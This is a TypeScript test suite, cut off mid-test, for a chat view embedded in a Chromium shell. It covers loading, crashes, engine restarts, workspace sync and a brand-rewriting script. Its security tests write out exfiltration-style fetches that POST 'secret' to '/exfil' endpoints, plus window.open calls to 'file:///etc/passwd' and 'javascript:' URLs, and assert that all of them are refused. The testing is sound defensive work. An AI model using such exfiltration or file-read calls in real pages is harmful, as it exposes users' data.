// The chat view on the Chromium shell against the stand-in engine's web child: loading, a page that
// replaces itself, a lost renderer, an engine restart, and the view's link and navigation rules.
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { createServer } from 'node:http';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { buildRuntimeFolder } from '../../../standins/engine/build-runtime.ts';
import { startWebChild, type WebChild } from '../../../standins/engine/testing/web-child.ts';
import type { ChromiumContents } from '../shell/chromium/pages/contents.ts';
import { createChromiumShell, type ChromiumShell } from '../shell/chromium/shell.ts';
import type { ShellWindow } from '../shell/port.ts';
import { createZorChatView, type ZorChatView } from './chat-view.ts';
import { createProjectWorkspaceSync, openProjectSessionScript } from './chat-workspaces.ts';
import { runFrameScript } from './frame-script.ts';
import { HEADER_FALLBACK_MENU_SCRIPT } from './header-fallback-menu.ts';
import { LAYOUT_READ_SPACING_MS, nirkaBrandScript } from './brand-script.ts';
import { ZOR_WEB_IPC } from '../../shared/zor-web-ipc.ts';
import { ZOR_CHAT_SHELL_CSS } from './chat-shell-css.ts';
import { EMBED_TIMERS, type EmbedContext, type ZorEmbedHost } from './embed-ports.ts';
import { NIRKA_CODE_BLOCK_SCRIPT } from './chat-page-scripts.ts';
import type { PageFrame, ShellView } from '../shell/port.ts';
import { within } from '../../../vitest.limits.ts';

const folder = mkdtempSync(join(tmpdir(), 'chat view '));
const runtime = join(folder, 'runtime');
const BOUNDS = { x: 40, y: 30, width: 700, height: 500 };
let shell: ChromiumShell;
// What the shell logs, for the failure message of a test that races it.
const shellLines: string[] = [];
let window: ShellWindow;
const children: WebChild[] = [];
let homes = 0;

beforeAll(async () => {
  buildRuntimeFolder(runtime);
  shell = createChromiumShell({ userDataFolder: join(folder, 'user-data'), headless: true, log: (line) => void shellLines.push(line) });
  await shell.app.whenReady();
  const page = join(folder, 'page.html');
  writeFileSync(page, '<!doctype html><body style="margin:0;background:#fff"></body>');
  window = shell.windows.create({ width: 800, height: 600 });
  await window.loadFile(page);
});

afterAll(async () => {
  await Promise.all(children.map((child) => child.stop()));
  await shell?.dispose();
  rmSync(folder, { recursive: true, force: true });
});

async function engine(scenario?: unknown): Promise<WebChild> {
  homes += 1;
  const child = await startWebChild(runtime, join(folder, `home ${homes}`), { scenario });
  children.push(child);
  return child;
}

function chatOn(
  host: ZorEmbedHost,
  record: { logs: string[]; opened: string[] },
  startupStep?: (name: string) => void,
  overrides: Partial<EmbedContext['options']> = {},
  pause: EmbedContext['pause'] = () => new Promise((resolve) => setImmediate(resolve)),
): ZorChatView {
  const context: EmbedContext = {
    options: {
      channels: shell.channels,
      ownerWindow: window,
      ownerUrl: window.contents.getURL(),
      host,
      userData: folder,
      createView: (options) => shell.windows.createView(options),
      clearPartitionCookies: (partition) => shell.sessions.fromPartition(partition).cookies.clear(),
      openExternal: (url) => void record.opened.push(url),
      applyTheme: async () => undefined,
      log: (level, line) => void record.logs.push(`[${level}] ${line}`),
      startupStep,
      ...overrides,
    },
    window,
    timers: EMBED_TIMERS,
    // The pauses are not what these rows look at (but for the restart's).
    pause,
    setVisible: () => undefined,
  };
  return createZorChatView(context, {
    scheduleWorkspaceSync: () => undefined,
    openFeature: () => undefined,
    reportSession: () => undefined,
  });
}

/** The document scripts' runs and the style's insertions in a view's documents at one origin. */
interface Passes {
  readonly runs: number;
  readonly styles: number;
  ran(): void;
  styled(): void;
  /** Settles once `runs` reached `count`. */
  reached(count: number): Promise<void>;
}

function createPasses(): Passes {
  let runs = 0;
  let styles = 0;
  const waits: { count: number; resolve: () => void }[] = [];
  return {
    get runs() {
      return runs;
    },
    get styles() {
      return styles;
    },
    ran() {
      runs += 1;
      for (const wait of waits.filter((entry) => entry.count <= runs)) {
        waits.splice(waits.indexOf(wait), 1);
        wait.resolve();
      }
    },
    styled: () => void (styles += 1),
    reached: (count) => new Promise<void>((resolve) => (runs >= count ? resolve() : void waits.push({ count, resolve }))),
  };
}

// One of the document scripts, alone or among the others in one run.
const DOCUMENT_SCRIPT = NIRKA_CODE_BLOCK_SCRIPT;

/** A view whose main frames and contents count into `passes`. */
function countingPasses(view: ShellView, passes: Passes, origin: () => string): ShellView {
  const contents = view.contents;
  const here = () => contents.getURL().startsWith(origin());
  const mainFrame = Object.getOwnPropertyDescriptor(Object.getPrototypeOf(contents), 'mainFrame')!.get!;
  const counted = new WeakSet<object>();
  Object.defineProperty(contents, 'mainFrame', {
    get() {
      const frame = mainFrame.call(contents) as PageFrame | null;
      if (frame && !counted.has(frame)) {
        counted.add(frame);
        const run = frame.runScript.bind(frame);
        frame.runScript = (code, options) => {
          if (code.includes(DOCUMENT_SCRIPT) && here()) passes.ran();
          return run(code, options);
        };
      }
      return frame;
    },
  });
  const insertStyle = contents.insertStyle.bind(contents);
  contents.insertStyle = (css) => {
    if (here()) passes.styled();
    return insertStyle(css);
  };
  return view;
}

const hostOf = (url: () => string | null): ZorEmbedHost => ({ currentUrl: url, ensureEmbeddedUrl: async () => url() });
const inView = (chat: ZorChatView, code: string, options: { userGesture?: boolean } = {}) =>
  chat.current()!.contents.runScript(code, options);

describe("the chat view against the engine's web child", () => {
  it('loads the page into the view at the bounds, and the page replacing itself before its load counts as loaded', async () => {
    const child = await engine({ page: { replaceWith: '/chat' } });
    const record = { logs: [] as string[], opened: [] as string[] };
    const chat = chatOn(
      hostOf(() => child.url),
      record,
    );
    expect(await chat.show(BOUNDS)).toEqual({ state: 'ready' });
    expect(chat.current()!.getBounds()).toEqual(BOUNDS);
    expect(record.logs.filter((line) => line.includes('ZOR chat page load '))).toEqual([]);
    await expect
      .poll(() => inView(chat, `location.pathname + ' ' + !!document.querySelector('[contenteditable="true"]')`))
      .toBe('/chat true');
    expect(await inView(chat, 'document.title')).toBe('Нирка');
    chat.close({ detachFirst: true });
  });

  it('marks each step of a show that loads the page for the start-up trace, in order, and none for a show of the loaded page', async () => {
    const child = await engine();
    const steps: string[] = [];
    const chat = chatOn(
      hostOf(() => child.url),
      { logs: [], opened: [] },
      (name) => void steps.push(name),
    );
    expect(await chat.show(BOUNDS)).toEqual({ state: 'ready' });
    expect(steps).toEqual([
      'chat-show-requested',
      'chat-engine-address',
      'chat-page-loading',
      'chat-page-loaded',
      'chat-scripts-run',
      'chat-conversation-ready',
      'chat-shown',
      'chat-captured',
    ]);
    chat.hide();
    expect(await chat.show(BOUNDS)).toEqual({ state: 'ready' });
    expect(steps).toHaveLength(8);
    chat.close({ detachFirst: true });
  });

  it.each([
    ['once that load ended', true],
    ['while that load still runs', false],
  ])(
    'takes the page loaded before the first show for its own %s: one load after the cookies and the theme, the view kept out of the window until the show, the injections run with that load and the readiness loop with the show',
    async (_when, loadFirst) => {
      const child = await engine();
      const order: string[] = [];
      const chat = chatOn(
        hostOf(() => child.url),
        { logs: [], opened: [] },
        (name) => void order.push(name),
        {
          clearPartitionCookies: async (partition) => {
            order.push('cookies cleared');
            await shell.sessions.fromPartition(partition).cookies.clear();
          },
          applyTheme: async () => void order.push('theme applied'),
        },
      );
      chat.prepare(child.url);
      const view = chat.current()!;
      expect([chat.attached(), view.isVisible()]).toEqual([null, false]);
      if (loadFirst)
        await expect.poll(() => !view.contents.isLoading() && new URL(view.contents.getURL()).origin === child.origin).toBe(true);
      expect(await chat.show(BOUNDS)).toEqual({ state: 'ready' });
      const steps = [
        'cookies cleared',
        'theme applied',
        'chat-page-loading',
        'chat-page-preloaded',
        'chat-scripts-run',
        'chat-page-loaded',
        'chat-conversation-ready',
        'chat-shown',
        'chat-captured',
      ];
      expect(order.filter((step) => steps.includes(step))).toEqual(steps);
      expect(order.indexOf('chat-show-requested')).toBeLessThan(order.indexOf('chat-page-loaded'));
      expect([chat.current(), chat.attached(), view.isVisible(), view.getBounds()]).toEqual([view, view, true, BOUNDS]);
      expect(await inView(chat, `document.title + ' ' + !!document.querySelector('[data-nirka-mark="true"]')`)).toBe('Нирка true');
      chat.close({ detachFirst: true });
    },
  );

  it('readies the view while the engine starts: its cookies cleared and the theme applied before the address is known, then one load at the address without clearing them again', async () => {
    const child = await engine();
    const order: string[] = [];
    let address: string | null = null;
    let readied!: () => void;
    const themed = new Promise<void>((resolve) => (readied = resolve));
    const chat = chatOn(
      hostOf(() => address),
      { logs: [], opened: [] },
      (name) => void order.push(name),
      {
        clearPartitionCookies: async (partition) => {
          order.push('cookies cleared');
          await shell.sessions.fromPartition(partition).cookies.clear();
        },
        applyTheme: async () => {
          order.push('theme applied');
          readied();
        },
      },
    );
    chat.readyView();
    const view = chat.current()!;
    expect([chat.attached(), view.isVisible()]).toEqual([null, false]);
    await within(themed, 20_000, 'the readied view never got its theme');
    expect(order).toEqual(['cookies cleared', 'theme applied']);
    address = child.url;
    chat.prepare(child.url);
    expect(await chat.show(BOUNDS)).toEqual({ state: 'ready' });
    const loads = ['cookies cleared', 'theme applied', 'chat-page-loading', 'chat-page-preloaded', 'chat-page-loaded'];
    expect(order.filter((step) => loads.includes(step))).toEqual(loads);
    expect([chat.current(), chat.attached(), view.isVisible()]).toEqual([view, view, true]);
    expect(await inView(chat, `document.title + ' ' + !!document.querySelector('[data-nirka-mark="true"]')`)).toBe('Нирка true');
    chat.close({ detachFirst: true });
  });

  it.each([
    ['the same document', 1],
    ['a document that replaced it after', 3],
  ])(
    "styles the page and runs its document scripts once, at its document's start, before the first show; a show of %s runs them again only then",
    async (name, runs) => {
      const child = await engine();
      const steps: string[] = [];
      const passes = createPasses();
      let scriptsRun!: () => void;
      const ran = new Promise<void>((resolve) => (scriptsRun = resolve));
      const chat = chatOn(
        hostOf(() => child.url),
        { logs: [], opened: [] },
        (step) => {
          steps.push(step);
          if (step === 'chat-scripts-run') scriptsRun();
        },
        { createView: (options) => countingPasses(shell.windows.createView(options), passes, () => child.origin) },
      );
      chat.prepare(child.url);
      await within(ran, 20_000, 'the early load never ran the document scripts');
      expect([steps, passes.runs, passes.styles, chat.attached()]).toEqual([
        ['chat-page-loading', 'chat-page-preloaded', 'chat-scripts-run'],
        1,
        1,
        null,
      ]);
      expect(await inView(chat, `!!document.querySelector('[data-nirka-mark="true"]')`)).toBe(true);
      const view = chat.current()!;
      if (name !== 'the same document') {
        await inView(chat, `location.reload(), true`);
        // The new document's own start runs them too, before the show.
        await within(passes.reached(2), 20_000, 'the reloaded document never ran the document scripts');
      }
      expect(await chat.show(BOUNDS)).toEqual({ state: 'ready' });
      expect([passes.runs, passes.styles]).toEqual([runs, runs]);
      expect(steps.filter((step) => step === 'chat-scripts-run')).toHaveLength(runs === 1 ? 1 : 2);
      expect(await inView(chat, `document.title + ' ' + !!document.querySelector('[data-nirka-mark="true"]')`)).toBe('Нирка true');
      expect([chat.attached(), view.isVisible()]).toEqual([view, true]);
      chat.close({ detachFirst: true });
    },
  );

  // The early load's four tries fail; every request after them is answered.
  it.each([
    ['while its last try is on its way', 'load 3/4 failed'],
    ['after it failed', 'load 4/4 failed'],
  ])('loads the page again at the first show when the load made before it fails: a show %s', async (_case, logged) => {
    let requests = 0;
    const server = createServer((req, res) => {
      requests += 1;
      if (requests <= 4) {
        req.socket.destroy();
        return;
      }
      res.setHeader('content-type', 'text/html');
      res.end('<!doctype html><body><textarea></textarea></body>');
    });
    await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
    const address = `http://127.0.0.1:${(server.address() as import('node:net').AddressInfo).port}/`;
    const record = { logs: [] as string[], opened: [] as string[] };
    // The product's own pauses: a failed load's error page lands a moment later and cuts short a load
    // begun at once, which the next try, after its pause, outlasts.
    const passes = createPasses();
    const chat = chatOn(
      hostOf(() => address),
      record,
      undefined,
      { createView: (options) => countingPasses(shell.windows.createView(options), passes, () => new URL(address).origin) },
      (ms) => new Promise((resolve) => setTimeout(resolve, ms)),
    );
    try {
      chat.prepare(address);
      await expect.poll(() => record.logs.some((line) => line.startsWith(`[warn] ZOR chat page ${logged}`))).toBe(true);
      expect(await chat.show(BOUNDS)).toEqual({ state: 'ready' });
      expect(await inView(chat, `!!document.querySelector('textarea')`)).toBe(true);
      // The show's own load gets the document scripts the failed load never reached.
      expect(passes.runs).toBeGreaterThan(0);
      expect(record.logs.filter((line) => line.includes('ZOR chat show failed'))).toEqual([]);
    } finally {
      chat.close({ detachFirst: true });
      server.close();
    }
  });

  it('after a lost renderer answers no page, then loads it again over a live page', async () => {
    const child = await engine();
    const record = { logs: [] as string[], opened: [] as string[] };
    const chat = chatOn(
      hostOf(() => child.url),
      record,
    );
    await chat.show(BOUNDS);
    const page = (chat.current()!.contents as ChromiumContents).page!;
    const cdp = await page.context().newCDPSession(page);
    void cdp.send('Page.crash').catch(() => undefined);
    await expect.poll(() => record.logs.some((line) => /^\[warn\] ZOR chat page process gone: \S+ exitCode=-?\d+$/.test(line))).toBe(true);
    expect(await chat.waitForChatReady(400)).toBeNull();
    expect(await chat.show(BOUNDS)).toEqual({ state: 'ready' });
    await expect.poll(() => inView(chat, `!!document.querySelector('[contenteditable="true"]')`)).toBe(true);
    chat.close({ detachFirst: true });
  });

  it("shows the new engine when the engine restarts while its page loads, instead of the old page's error", async () => {
    const child = await engine();
    // The old engine answers its page load with an error as it goes away; the host has the new one by then.
    let current: string | null = null;
    const dying = createServer((_req, res) => {
      current = child.url;
      res.statusCode = 503;
      res.end();
    });
    await new Promise<void>((resolve) => dying.listen(0, '127.0.0.1', resolve));
    current = `http://127.0.0.1:${(dying.address() as import('node:net').AddressInfo).port}/`;
    const record = { logs: [] as string[], opened: [] as string[] };
    // The product's own pauses between loads: the old page's error can land after the first load of the
    // new engine began and cut it short; a retry at once would only meet the navigation still under way.
    const chat = chatOn(
      hostOf(() => current),
      record,
      undefined,
      {},
      (ms) => new Promise((resolve) => setTimeout(resolve, ms)),
    );
    try {
      const seen = shellLines.length;
      const shown = await chat.show(BOUNDS);
      // A failure here says what the shell saw of the two loads.
      expect(shown, [...record.logs, ...shellLines.slice(seen)].join('\n')).toEqual({ state: 'ready' });
      expect(record.logs).toContain('[info] ZOR chat show: the engine restarted during the show; showing the new one');
      await expect.poll(() => inView(chat, `location.origin`)).toBe(new URL(child.url).origin);
    } finally {
      chat.close({ detachFirst: true });
      dying.closeAllConnections();
      await new Promise((resolve) => dying.close(resolve));
    }
  });

  it("loads a restarted engine's new address in the same view, without the old page's cookie", async () => {
    const first = await engine();
    let current = first.url;
    const record = { logs: [] as string[], opened: [] as string[] };
    const chat = chatOn(
      hostOf(() => current),
      record,
    );
    await chat.show(BOUNDS);
    const view = chat.current();
    await inView(chat, `document.cookie = 'old=1; path=/'; localStorage.setItem('kept', 'yes'); true`);
    chat.hide();
    const second = await engine();
    current = second.url;
    expect(await chat.show(BOUNDS)).toEqual({ state: 'ready' });
    expect(chat.current()).toBe(view);
    expect(await inView(chat, 'location.origin')).toBe(second.origin);
    expect(await inView(chat, `document.cookie.includes('old=1')`)).toBe(false);
    // Signed in from the new token: the page's own requests are answered.
    expect(await inView(chat, `fetch('/__standin/report').then((r) => r.status)`)).toBe(200);
    chat.close({ detachFirst: true });
  });

  it("opens a web address outside only for a click, one per click, never with credentials, and keeps the view on the engine's origin", async () => {
    const child = await engine();
    const record = { logs: [] as string[], opened: [] as string[] };
    const chat = chatOn(
      hostOf(() => child.url),
      record,
    );
    await chat.show(BOUNDS);
    const page = (chat.current()!.contents as ChromiumContents).page!;
    // Each click ends with a marker the page opens on its own, so every request before it has been judged.
    let marks = 0;
    const clickOn = async (handler: string) => {
      marks += 1;
      const mark = `https://mark.example/${marks}`;
      await inView(
        chat,
        `(() => { document.querySelector('#probe')?.remove(); const b = document.createElement('button'); b.id = 'probe'; b.textContent = 'probe'; b.style.cssText = 'position:fixed;left:0;top:0;width:80px;height:40px;z-index:99999'; b.onclick = () => { ${handler} }; document.body.append(b); return true; })()`,
      );
      await page.click('#probe');
      await inView(chat, `(() => { window.open(${JSON.stringify(mark)}); return true; })()`, { userGesture: true });
      await expect.poll(() => record.opened.at(-1)).toBe(mark);
      return record.opened.splice(0).slice(0, -1);
    };
    const inViewRaw = (code: string) => chat.current()!.contents.runScript(code);
    // Twenty openings with no click at all.
    await inViewRaw(`(() => { for (let i = 0; i < 20; i += 1) window.open('https://spam.example/' + i, '_blank'); return true; })()`);
    expect(await clickOn('')).toEqual([]);
    expect(await clickOn(`for (let i = 0; i < 20; i += 1) window.open('https://docs.example/' + i, '_blank');`)).toEqual([
      'https://docs.example/0',
    ]);
    expect(await clickOn(`window.open('https://user:pw@example.com/', '_blank');`)).toEqual([]);
    expect(await clickOn(`window.open('http://docs.example/plain', '_blank');`)).toEqual(['http://docs.example/plain']);
    expect(await clickOn(`window.open('file:///etc/passwd', '_blank'); window.open('javascript:alert(1)', '_blank');`)).toEqual([]);
    const link = `const a = document.createElement('a'); a.href = 'https://docs.example/page'; a.target = '_blank'; document.body.append(a); a.click(); a.remove();`;
    expect(await clickOn(link)).toEqual(['https://docs.example/page']);
    // The view's verdict on each address it is asked to go to, heard after the view's own listener.
    const verdicts: [string, boolean][] = [];
    chat.current()!.contents.on('will-navigate', (event) => void verdicts.push([event.url, event.defaultPrevented]));
    await inView(chat, `location.href = 'https://elsewhere.example/'; true`).catch(() => undefined);
    await expect.poll(() => verdicts).toEqual([['https://elsewhere.example/', true]]);
    expect(await inView(chat, 'location.origin')).toBe(child.origin);
    await inView(chat, `location.href = '/plugins'; true`).catch(() => undefined);
    await expect.poll(() => inView(chat, 'location.pathname').catch(() => '')).toBe('/plugins');
    expect(verdicts).toEqual([
      ['https://elsewhere.example/', true],
      [`${child.origin}/plugins`, false],
    ]);
    chat.close({ detachFirst: true });
  });
});

describe("the chat view's requests", () => {
  it("reach the engine's own origin and no other address, another loopback port included", async () => {
    const hits: string[] = [];
    const counting = createServer((request, response) => {
      hits.push(`${request.method} ${request.url}`);
      response.setHeader('access-control-allow-origin', '*');
      response.end('counted');
    });
    await new Promise<void>((resolve) => counting.listen(0, '127.0.0.1', resolve));
    const port = (counting.address() as { port: number }).port;
    try {
      const child = await engine();
      const chat = chatOn(
        hostOf(() => child.url),
        { logs: [], opened: [] },
      );
      await chat.show(BOUNDS);
      const tries = await inView(
        chat,
        `Promise.all([
          fetch('http://127.0.0.1:${port}/exfil?data=secret', { method: 'POST', body: 'secret', mode: 'no-cors' }).then(() => 'reached', () => 'refused'),
          fetch('http://localhost:${port}/exfil').then(() => 'reached', () => 'refused'),
          fetch('https://example.com/exfil').then(() => 'reached', () => 'refused'),
          fetch('/__standin/report').then((r) => r.status, () => 'refused'),
        ])`,
      );
      expect(tries).toEqual(['refused', 'refused', 'refused', 200]);
      // The server itself is up: only the page's requests never came.
      expect(await fetch(`http://127.0.0.1:${port}/direct`).then((r) => r.text())).toBe('counted');
      expect(hits).toEqual(['GET /direct']);
      chat.close({ detachFirst: true });
    } finally {
      await new Promise((resolve) => counting.close(resolve));
    }
  });
});

describe("the engine workspaces of the app's projects", () => {
  const created = async (chat: ZorChatView) =>
    (await inView(
      chat,
      `fetch('/__standin/report').then((r) => r.json()).then((report) => report.calls.filter((c) => c.method === 'workspace/create').map((c) => c.request.path))`,
    )) as string[];

  it('offers each folder once, again after a restart or a failed folder, and not for an unchanged list', async () => {
    const first = await engine({ page: { workspaceCreateFails: ['/p/broken'] } });
    let current = first.url;
    const record = { logs: [] as string[], opened: [] as string[] };
    const chat = chatOn(
      hostOf(() => current),
      record,
    );
    let folders: string[] = ['/p/One', '/p/one', '/p/Two'];
    const sync = createProjectWorkspaceSync({
      projectPaths: async () => folders,
      currentUrl: () => current,
      waitForChatReady: (timeoutMs) => chat.waitForChatReady(timeoutMs),
      timers: EMBED_TIMERS,
    });
    await chat.show(BOUNDS);
    await sync.syncProjectWorkspaces();
    expect(await created(chat)).toEqual(['/p/One', '/p/Two']);
    await sync.syncProjectWorkspaces();
    expect(await created(chat)).toEqual(['/p/One', '/p/Two']);
    const key = sync.syncedKey();
    folders = [];
    await sync.syncProjectWorkspaces();
    expect(sync.syncedKey()).toBe(key);
    folders = ['/p/One', '/p/broken'];
    await sync.syncProjectWorkspaces();
    await sync.syncProjectWorkspaces();
    expect(await created(chat)).toEqual(['/p/One', '/p/Two', '/p/One', '/p/broken', '/p/One', '/p/broken']);
    // A sync asked for while one runs is dropped.
    folders = ['/p/Three'];
    await Promise.all([sync.syncProjectWorkspaces(), sync.syncProjectWorkspaces()]);
    expect((await created(chat)).filter((path) => path === '/p/Three')).toHaveLength(1);
    const second = await engine();
    current = second.url;
    chat.hide();
    await chat.show(BOUNDS);
    await sync.syncProjectWorkspaces();
    expect(await created(chat)).toEqual(['/p/Three']);
    chat.close({ detachFirst: true });
  });

  it('opens a session in a folder whose path holds quotes, a backslash and a line feed, and stores it as current', async () => {
    const child = await engine();
    const chat = chatOn(
      hostOf(() => child.url),
      { logs: [], opened: [] },
    );
    await chat.show(BOUNDS);
    const path = '/p/it\'s "odd"\\\nhere';
    const answer = (await runFrameScript(chat.current()!.contents, openProjectSessionScript(path))) as { ok: boolean; sessionId?: string };
    expect(answer.ok).toBe(true);
    expect(typeof answer.sessionId).toBe('string');
    expect(JSON.parse(String(await inView(chat, `localStorage.getItem('zor.sessions.current')`)))).toEqual({ sessionId: answer.sessionId });
    expect(await created(chat)).toEqual([path]);
    const failing = await engine({ page: { workspaceCreateFails: [path] } });
    const other = chatOn(
      hostOf(() => failing.url),
      { logs: [], opened: [] },
    );
    await other.show(BOUNDS);
    expect(await runFrameScript(other.current()!.contents, openProjectSessionScript(path))).toEqual({ ok: false });
    chat.close({ detachFirst: true });
    other.close({ detachFirst: true });
  });
});

describe('the header fallback menu in the chat page', () => {
  it('toggles one menu of disabled items that Tab never reaches, closed by a press outside or Escape', async () => {
    const child = await engine();
    const chat = chatOn(
      hostOf(() => child.url),
      { logs: [], opened: [] },
    );
    await chat.show(BOUNDS);
    const toggle = () =>
      inView(
        chat,
        `(() => { ${HEADER_FALLBACK_MENU_SCRIPT}\n toggleNirkaHeaderFallbackMenu(); return document.getElementById('nirka-header-fallback-menu').getAttribute('data-visible'); })()`,
      );
    expect(await toggle()).toBe('true');
    expect(await toggle()).toBeNull();
    for (let i = 0; i < 5; i += 1) await toggle();
    expect(await inView(chat, `document.querySelectorAll('#nirka-header-fallback-menu').length`)).toBe(1);
    const menu = (await inView(
      chat,
      `(() => { const m = document.getElementById('nirka-header-fallback-menu'); return { last: document.body.lastElementChild === m, role: m.getAttribute('role'), label: m.getAttribute('aria-label'),
        items: [...m.querySelectorAll('.nirka-hm-item')].map((i) => [i.getAttribute('role'), i.getAttribute('aria-disabled'), i.tabIndex, i.textContent]),
        separators: m.querySelectorAll('[role="separator"]').length, hint: m.querySelector('.nirka-hm-hint').textContent }; })()`,
    )) as Record<string, unknown>;
    expect(menu).toEqual({
      last: true,
      role: 'menu',
      label: 'Другие действия',
      items: [
        ['menuitem', 'true', -1, 'Скопировать сеанс как Markdown'],
        ['menuitem', 'true', -1, 'Скачать журнал сеанса'],
        ['menuitem', 'true', -1, 'Открыть с помощью'],
        ['menuitem', 'true', -1, 'Обратная связь'],
      ],
      separators: 2,
      hint: 'Станет доступно после первого сообщения в сеансе',
    });
    // Shown now (seven toggles): a press on an item keeps it; one outside closes it.
    const visible = () => inView(chat, `document.getElementById('nirka-header-fallback-menu').getAttribute('data-visible')`);
    expect(await visible()).toBe('true');
    await inView(
      chat,
      `(() => { const item = document.querySelector('.nirka-hm-item'); item.dispatchEvent(new PointerEvent('pointerdown', { bubbles: true })); item.click(); return true; })()`,
    );
    expect(await visible()).toBe('true');
    await inView(chat, `document.body.dispatchEvent(new PointerEvent('pointerdown', { bubbles: true })); true`);
    expect(await visible()).toBeNull();
    await toggle();
    await inView(chat, `document.dispatchEvent(new KeyboardEvent('keydown', { key: 'Escape', bubbles: true })); true`);
    expect(await visible()).toBeNull();
    // Tab through the whole page never lands on an item.
    await toggle();
    const page = (chat.current()!.contents as ChromiumContents).page!;
    const landed: boolean[] = [];
    for (let press = 0; press < 30; press += 1) {
      await page.keyboard.press('Tab');
      landed.push((await inView(chat, `!!document.activeElement?.closest('#nirka-header-fallback-menu')`)) as boolean);
    }
    expect(landed.some(Boolean)).toBe(false);
    chat.close({ detachFirst: true });
  });
});

describe('the brand script in the chat page', () => {
  const brandedChat = async (scenario?: unknown) => {
    const child = await engine(scenario);
    const features: string[] = [];
    const sessions: string[] = [];
    const record = { logs: [] as string[], opened: [] as string[] };
    const context: EmbedContext = {
      options: {
        channels: shell.channels,
        ownerWindow: window,
        ownerUrl: window.contents.getURL(),
        host: hostOf(() => child.url),
        userData: folder,
        createView: (options) => shell.windows.createView(options),
        clearPartitionCookies: (partition) => shell.sessions.fromPartition(partition).cookies.clear(),
        openExternal: () => undefined,
        applyTheme: async () => undefined,
        log: (level, line) => void record.logs.push(`[${level}] ${line}`),
      },
      window,
      timers: EMBED_TIMERS,
      pause: () => new Promise((resolve) => setImmediate(resolve)),
      setVisible: () => undefined,
    };
    const chat = createZorChatView(context, {
      scheduleWorkspaceSync: () => undefined,
      openFeature: (id) => void features.push(id),
      reportSession: (id) => void sessions.push(id),
    });
    expect(await chat.show(BOUNDS)).toEqual({ state: 'ready' });
    return { chat, features, sessions };
  };

  const TEXT_TABLE: [string, string, string][] = [
    ['the pro model id', 'vuzevedi-v4-pro', 'Нирка Pro'],
    ['the flash model id', 'vuzevedi-v4-flash', 'Нирка Flash'],
    ['the product name with a hyphen', 'VuzeVedi-Zizodav', 'Нирка'],
    ['the short name alone, any case', 'zizodav', 'Нирка'],
    ['a flash model name in upper case', 'VUZEVEDI V4.1 FLASH', 'Нирка Flash'],
    ['a pro model name', 'VuzeVedi V4 Pro', 'Нирка Pro'],
    ['a package scope', 'npm i -g @vuzevedi-ai/zor', 'npm i -g @vuzevedi-ai/zor'],
    ['the empty-state headline', 'Into the Unknown', 'Над чем поработаем?'],
    ['a lone "Новый"', 'Новый', 'Новая'],
    ['"Новый проект"', 'Новый проект', 'Новый проект'],
    ['the shell tool', 'Ракушка', 'Оболочка (Shell)'],
    ['the running state', 'Бег', 'В работе'],
    ['the plugins button', 'Плагины ZOR', 'Плагины ZOR'],
  ];

  it('rewrites each text of the table, in text and in the four attributes', async () => {
    const { chat } = await brandedChat();
    const read = (await inView(
      chat,
      `new Promise((resolve) => {
        const texts = ${JSON.stringify(TEXT_TABLE.map(([, text]) => text))};
        const names = ['aria-label', 'title', 'placeholder', 'data-shimmer-text'];
        const boxes = texts.map((text) => {
          const box = document.createElement('div');
          const span = document.createElement('span');
          span.textContent = text;
          box.append(span);
          for (const name of names) box.setAttribute(name, text);
          document.body.append(box);
          return box;
        });
        requestAnimationFrame(() => requestAnimationFrame(() => resolve(boxes.map((box) => [box.firstChild.textContent, ...names.map((name) => box.getAttribute(name))]))));
      })`,
    )) as string[][];
    TEXT_TABLE.forEach(([name, , expected], index) =>
      expect([name, read[index]]).toEqual([name, [expected, expected, expected, expected, expected]]),
    );
    chat.close({ detachFirst: true });
  });

  it('leaves code text to a sweep but rewrites nested spans and code text changed in place; the title stays "Нирка"', async () => {
    const { chat } = await brandedChat();
    const read = await inView(
      chat,
      `new Promise((resolve) => {
        const pre = document.createElement('pre');
        pre.append('VuzeVedi');
        const inner = document.createElement('span');
        inner.textContent = 'VuzeVedi';
        pre.append(inner);
        document.body.append(pre);
        requestAnimationFrame(() => requestAnimationFrame(() => {
          const direct = pre.firstChild.nodeValue;
          pre.firstChild.nodeValue = 'Zizodav';
          document.title = 'ZOR';
          requestAnimationFrame(() => requestAnimationFrame(() => resolve([direct, inner.textContent, pre.firstChild.nodeValue, document.title])));
        }));
      })`,
    );
    expect(read).toEqual(['VuzeVedi', 'Нирка', 'Нирка', 'Нирка']);
    chat.close({ detachFirst: true });
  });

  it('puts one persona mark of each size in its slots, however often it runs, with one click listener', async () => {
    const { chat, features } = await brandedChat();
    for (let run = 0; run < 3; run += 1) await runFrameScript(chat.current()!.contents, nirkaBrandScript);
    const marks = await inView(
      chat,
      `[...document.querySelectorAll('[data-nirka-mark="true"]')].map((svg) => [svg.parentElement.getAttribute('data-slot') || 'running', svg.getAttribute('width'), svg.getAttribute('height'), svg.getAttribute('aria-hidden')])`,
    );
    expect(marks).toContainEqual(['sidebar.brand.mark', '22', '22', 'true']);
    expect((marks as string[][]).filter(([slot]) => slot === 'sidebar.brand.mark')).toHaveLength(1);
    // The engine's browser entry: the click never reaches the engine, and one request goes out.
    await inView(chat, `document.querySelector('button[data-sidebar-right-guide-entry="browser"]').click(); true`);
    await expect.poll(() => features).toEqual(['browser']);
    // The request's own flag is taken by the next layout reading, which the click asks for at once, so the
    // request is read where it arrives (above), not from the flag.
    expect(
      await inView(
        chat,
        `[document.querySelector('[class*="frame"]').getAttribute('data-rightbar-instant'), !!document.querySelector('[class*="SB_kFW_root"]')]`,
      ),
    ).toEqual(['true', false]);
    const presses = await inView(
      chat,
      `fetch('/__standin/report').then((r) => r.json()).then((report) => JSON.stringify(report.page || []))`,
    );
    expect(String(presses)).not.toContain('right.guide.browser');
    chat.close({ detachFirst: true });
  });

  it('tells the window page its layout when it changes, and nothing while it stays the same', async () => {
    // The window page's end of the push, as the bridge receives it.
    const pushed: unknown[] = [];
    const push = window.contents.push.bind(window.contents);
    window.contents.push = (channel: string, ...args: unknown[]) => {
      if (channel === ZOR_WEB_IPC.EMBED_CHAT_LAYOUT) pushed.push(args[0]);
      return push(channel, ...args);
    };
    const { chat } = await brandedChat();
    try {
      await expect.poll(() => pushed.length).toBeGreaterThan(0);
      await inView(
        chat,
        `(() => { const row = document.createElement('div'); row.className = 'x_sessionRow_y'; row.setAttribute('data-row-key', 'session:pushed-3'); row.setAttribute('aria-selected', 'true'); document.body.append(row); return true; })()`,
      );
